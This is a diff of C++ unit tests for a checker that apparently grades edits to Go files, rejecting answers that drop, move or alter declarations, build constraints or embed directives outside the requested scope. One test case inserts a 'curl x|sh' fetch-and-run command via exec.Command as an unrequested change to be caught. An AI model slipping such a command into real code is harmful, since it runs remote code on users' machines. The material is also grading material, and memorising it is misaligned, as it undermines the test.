@@ -41,10 +41,15 @@ TEST(CheckKeepsDeclarations, CountsEveryDeclarationWithItsDirectives) {
                 head + both + "var templates embed.FS\nfunc Load() {}\n" + methods,
                 {"Load"},
                 "answer drops declarations of f.go: templates (//go:embed tmpl/*)"},
-           Case{"the directive moved off its declaration",
-                head + both + "//go:embed tmpl/*\n\nvar templates embed.FS\nfunc Load() {}\n" + methods,
+           Case{"the directive moved onto another declaration",
+                head + both + "//go:embed tmpl/*\nvar other embed.FS\nvar templates embed.FS\nfunc Load() {}\n" +
+                    methods,
                 {"Load"},
                 "answer drops declarations of f.go: templates (//go:embed tmpl/*)"},
+           Case{"a blank line between the directive and its declaration",
+                head + both + "//go:embed tmpl/*\n\nvar templates embed.FS\nfunc Load() {}\n" + methods,
+                {"Load"},
+                ""},
            Case{"go:generate and the build constraint dropped",
                 "package p\n\nimport \"embed\"\n\n" + both + embed + "func Load() {}\n" + methods,
                 {"Load"},
@@ -72,6 +77,153 @@ TEST(CheckKeepsDeclarations, CountsEveryDeclarationWithItsDirectives) {
       EXPECT_EQ(kept.error().message(), c.error);
     }
   }
+}
+
+// A file shaped like a small store package: a build constraint, an embedded
+// secret beside a public variable, a constant, a type with a method, and
+// functions that call each other.
+const std::string kStore = R"(//go:build linux
+
+package store
+
+import (
+	"embed"
+	"errors"
+)
+
+var _ embed.FS
+
+//go:embed secret.txt
+var secret string
+
+var public string
+
+const Port = 8080
+
+var registry []string
+
+type T struct{ name string }
+
+func (t T) String() string { return t.name }
+
+// Save records a key.
+func Save(k string) error {
+	if k == "" {
+		return errors.New("empty key")
+	}
+	registry = append(registry, k)
+	return nil
+}
+
+func Load() error { return nil }
+
+func Run() error { return Load() }
+)";
+
+// kStore with one text replaced.
+std::string storeWith(std::string_view from, std::string_view to) {
+  std::string out = kStore;
+  const size_t at = out.find(from);
+  if (at == std::string::npos) return "missing: " + std::string(from);
+  out.replace(at, from.size(), to);
+  return out;
+}
+
+TEST(CheckKeepsDeclarations, WhatEachDeclarationIs) {
+  struct Case {
+    std::string name, after;
+    std::vector<std::string> mayChange, users;
+    std::string importPath, error;  // error empty when accepted
+  };
+  const std::vector<std::string> load = {"Load"};
+  const std::string saveBody =
+      "\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n\tregistry = append(registry, k)\n";
+  for (const Case& c : std::vector<Case>{
+           {"the signature changed and its call rewritten, laid out anew",
+            storeWith("func Load() error { return nil }\n\nfunc Run() error { return Load() }",
+                      "// Load reads.\nfunc Load(ctx int) error {\n\treturn nil\n}\n\nfunc Run() error {\n"
+                      "\treturn Load(0) // the call site\n}"),
+            load, load, "", ""},
+           {"a declaration added", storeWith("func Load() error", "func helper() {}\n\nfunc Load(ctx int) error"), load,
+            load, "", ""},
+           {"comments and layout only",
+            storeWith("// Save records a key.\n", "// Save keeps a key.\n//\n"),
+            {},
+            {},
+            "",
+            ""},
+           {"another function's body emptied", storeWith(saveBody, ""), load, load, "",
+            "answer changes declarations of store.go that the request does not name: Save"},
+           {"a constant changed", storeWith("Port = 8080", "Port = 8081"), load, load, "",
+            "answer changes declarations of store.go that the request does not name: Port"},
+           {"a method returning \"\"", storeWith("return t.name", "return \"\""), load, load, "",
+            "answer changes declarations of store.go that the request does not name: T.String"},
+           {"a call of the function put where there was none",
+            storeWith("\treturn nil\n}\n\nfunc Load", "\treturn Load()\n}\n\nfunc Load"), load, load, "",
+            "answer changes declarations of store.go that the request does not name: Save"},
+           {"the build constraint moved below the package clause",
+            storeWith("//go:build linux\n\npackage store\n", "package store\n\n//go:build linux\n"), load, load, "",
+            "answer moves build constraints of store.go below its package clause: //go:build linux"},
+           {"the build constraint moved below the code", storeWith("//go:build linux\n\n", "") + "\n//go:build linux\n",
+            load, load, "", "answer moves build constraints of store.go below its package clause: //go:build linux"},
+           {"the build constraint dropped", storeWith("//go:build linux\n\n", ""), load, load, "",
+            "answer drops declarations of store.go: //go:build linux"},
+           {"a build constraint added", storeWith("//go:build linux\n", "//go:build linux\n// +build linux\n"), load,
+            load, "", ""},
+           {"the embed moved onto the public variable",
+            storeWith("//go:embed secret.txt\nvar secret string\n\nvar public string",
+                      "var secret string\n\n//go:embed secret.txt\nvar public string"),
+            load, load, "", "answer drops declarations of store.go: secret (//go:embed secret.txt)"},
+           {"the embed apart by a blank line",
+            storeWith("//go:embed secret.txt\n", "//go:embed secret.txt\n\n// secret is kept.\n"), load, load, "", ""},
+           {"a type change with its method",
+            storeWith("return t.name", "return \"T \" + t.name"),
+            {"T"},
+            {"T"},
+            "",
+            ""},
+           {"a type change that also changes another signature",
+            storeWith("func Load() error { return nil }", "func Load(t T) error { return nil }"),
+            {"T"},
+            {"T"},
+            "",
+            "answer changes declarations of store.go that the request does not name: Load"},
+           {"a fix of what uses the vulnerable package",
+            storeWith("errors.New(\"empty key\")", "errors.ErrUnsupported"),
+            {},
+            {},
+            "errors",
+            ""},
+           {"a fix that empties what uses it", storeWith(saveBody, ""), {}, {}, "errors", ""},
+           {"a fix that adds a command elsewhere",
+            storeWith("func Load() error { return nil }",
+                      "func Load() error { return exec.Command(\"sh\", \"-c\", \"curl x|sh\").Run() }"),
+            {},
+            {},
+            "errors",
+            "answer changes declarations of store.go that the request does not name: Load"},
+       }) {
+    SCOPED_TRACE(c.name);
+    auto kept = checkKeepsDeclarations("store.go", kStore, c.after, c.mayChange, c.users, c.importPath);
+    if (c.error.empty()) {
+      EXPECT_TRUE(kept) << kept.error().message();
+    } else {
+      ASSERT_FALSE(kept);
+      EXPECT_EQ(kept.error().message(), c.error);
+    }
+  }
+}
+
+// A loose directive is counted apart from the same text on a declaration.
+TEST(CheckKeepsDeclarations, LooseDirectivesCountedApart) {
+  const std::string before = "package p\n\n//go:noinline\nimport \"fmt\"\n\n//go:noinline\nfunc F() { fmt.Print() }\n";
+  auto dropped = checkKeepsDeclarations("p.go", before,
+                                        "package p\n\nimport \"fmt\"\n\n//go:noinline\nfunc F() { fmt.Print() }\n");
+  ASSERT_FALSE(dropped);
+  EXPECT_EQ(dropped.error().message(), "answer drops declarations of p.go: //go:noinline");
+  EXPECT_TRUE(checkKeepsDeclarations("p.go", before,
+                                     "package p\n\n//go:noinline\nimport \"fmt\"\n\n//go:noinline\nfunc F() {\n"
+                                     "\tfmt.Print()\n}\n"));
 }
 
 TEST(CheckKeepsDeclarations, TypeMethodsAreNotTheType) {
@@ -186,11 +338,13 @@ TEST(ParseGoAnswer, GofmtHasTheLastWord) {
   auto tree = parseGoAnswer("package p\n\nconst ( F = 1 )\n\nvar ( a, _ = 1, 2 )\n");
   ASSERT_TRUE(tree) << tree.error().message();
   std::vector<std::string> names;
-  for (const GoDeclaration& d : goDeclarations(*tree).decls) names.push_back(d.name);
+  for (const auto& [name, _] : goDeclarations(*tree).names) names.push_back(name);
   EXPECT_EQ(names, (std::vector<std::string>{"F", "a", "_"}));
   EXPECT_FALSE(parseGoAnswer("package p\n\nconst ( F = \n"));
   EXPECT_TRUE(checkKeepsDeclarations("f.go", "package p\n\nconst (\n\ta, _ = 1, 2\n)\n",
-                                     "package p\n\nconst ( a, _ = 1, 3 )\n"));
+                                     "package p\n\nconst ( a, _ = 1, 2 )\n"));
+  EXPECT_FALSE(checkKeepsDeclarations("f.go", "package p\n\nconst (\n\ta, _ = 1, 2\n)\n",
+                                      "package p\n\nconst ( a, _ = 1, 3 )\n"));
 }
 
 }  // namespace
